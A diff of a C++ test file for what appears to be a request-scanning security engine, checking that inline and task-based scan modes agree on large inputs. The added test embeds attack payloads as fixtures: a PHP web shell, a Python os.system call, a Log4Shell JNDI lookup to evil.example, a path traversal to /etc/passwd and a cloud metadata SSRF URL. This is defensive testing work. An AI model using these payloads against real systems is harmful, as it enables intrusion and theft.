@@ -261,27 +261,60 @@ TEST_F(ScanModes, AnalyzeResultsAreTheSameInlineAndInTasks) {
   EXPECT_GT(blocks, 100u);
 }
 
-// Texts past the inline threshold: the automatic mode runs steps and parts as
-// tasks there.
+// Large texts, below and past the prefix that the gated families read (the
+// inline path matches their gates once on that prefix), as bodies and query
+// values: several large parts, which the task path scans side by side.
 TEST_F(ScanModes, LargeTextsGiveTheSameResultOnEveryPath) {
   const application::AnalyzeConfig cfg = builtinConfig();
   const SemanticConfig sc = application::buildSemanticConfig(cfg);
   const base::Context ctx;
   const std::vector<std::string>& texts = corpus();
-  for (size_t start = 0; start < texts.size(); start += texts.size() / 3 + 1) {
-    std::string big;
-    for (size_t k = start; big.size() < kInlineScanBytes + 512; k = (k + 1) % texts.size()) big += texts[k] + " ";
-    SCOPED_TRACE("corpus from " + std::to_string(start));
-    semanticResult in = semanticScanIn(big, sc, scanMode::inlineSteps);
-    EXPECT_EQ(describe(in), describe(semanticScanIn(big, sc, scanMode::taskSteps)));
-    EXPECT_EQ(describe(in), describe(SemanticScan(big, sc)));
-    IncomingRequest r = baseRequest();
-    r.Method = "POST";
-    r.URI = "/api/submit?note=" + base::QueryEscape(big.substr(0, kInlineScanBytes + 16));
-    r.Body = big;
-    AnalysisResult want = application::analyzeWithScanMode(ctx, r, cfg, scanMode::inlineSteps);
-    EXPECT_EQ(describe(want), describe(application::analyzeWithScanMode(ctx, r, cfg, scanMode::taskSteps)));
-    EXPECT_EQ(describe(want), describe(application::Analyze(ctx, r, cfg)));
+  for (size_t size : {size_t{16896}, ScanGate::kGatedInputBytes - 8, ScanGate::kGatedInputBytes + 4096}) {
+    for (size_t start = 0; start < texts.size(); start += texts.size() / 3 + 1) {
+      std::string big;
+      for (size_t k = start; big.size() < size; k = (k + 1) % texts.size()) big += texts[k] + " ";
+      SCOPED_TRACE("corpus from " + std::to_string(start) + ", " + std::to_string(big.size()) + " bytes");
+      semanticResult in = semanticScanIn(big, sc, scanMode::inlineSteps);
+      EXPECT_EQ(describe(in), describe(semanticScanIn(big, sc, scanMode::taskSteps)));
+      EXPECT_EQ(describe(in), describe(SemanticScan(big, sc)));
+      IncomingRequest r = baseRequest();
+      r.Method = "POST";
+      r.URI = "/api/submit?note=" + base::QueryEscape(big.substr(0, 17000));
+      r.Body = big;
+      AnalysisResult want = application::analyzeWithScanMode(ctx, r, cfg, scanMode::inlineSteps);
+      EXPECT_EQ(describe(want), describe(application::analyzeWithScanMode(ctx, r, cfg, scanMode::taskSteps)));
+      EXPECT_EQ(describe(want), describe(application::Analyze(ctx, r, cfg)));
+    }
+  }
+}
+
+// An attack of each gated family just before, across and past the end of the
+// prefix their gates read, after benign filler: the inline path's one gate
+// pass over that prefix must answer as each family's own gate does.
+TEST_F(ScanModes, GatedFamiliesSeeTheSamePrefixOnEveryPath) {
+  const application::AnalyzeConfig cfg = builtinConfig();
+  const SemanticConfig sc = application::buildSemanticConfig(cfg);
+  const base::Context ctx;
+  const std::string attacks[] = {"<?php system($_GET['cmd']); ?>", "__import__('os').system('id')",
+                                 "${jndi:ldap://evil.example/a}", "../../../../etc/passwd",
+                                 "http://169.254.169.254/latest/meta-data/"};
+  const size_t edge = ScanGate::kGatedInputBytes;
+  for (const std::string& attack : attacks) {
+    for (size_t at : {edge - 64, edge - attack.size() / 2, edge - 1, edge, edge + 16}) {
+      std::string text;
+      while (text.size() < at) text += "lorem ipsum dolor sit amet ";
+      text.resize(at);
+      text += attack;
+      SCOPED_TRACE(attack + " at " + std::to_string(at));
+      semanticResult in = semanticScanIn(text, sc, scanMode::inlineSteps);
+      EXPECT_EQ(describe(in), describe(semanticScanIn(text, sc, scanMode::taskSteps)));
+      IncomingRequest r = baseRequest();
+      r.Method = "POST";
+      r.URI = "/api/submit";
+      r.Body = text;
+      EXPECT_EQ(describe(application::analyzeWithScanMode(ctx, r, cfg, scanMode::taskSteps)),
+                describe(application::Analyze(ctx, r, cfg)));
+    }
   }
 }
 
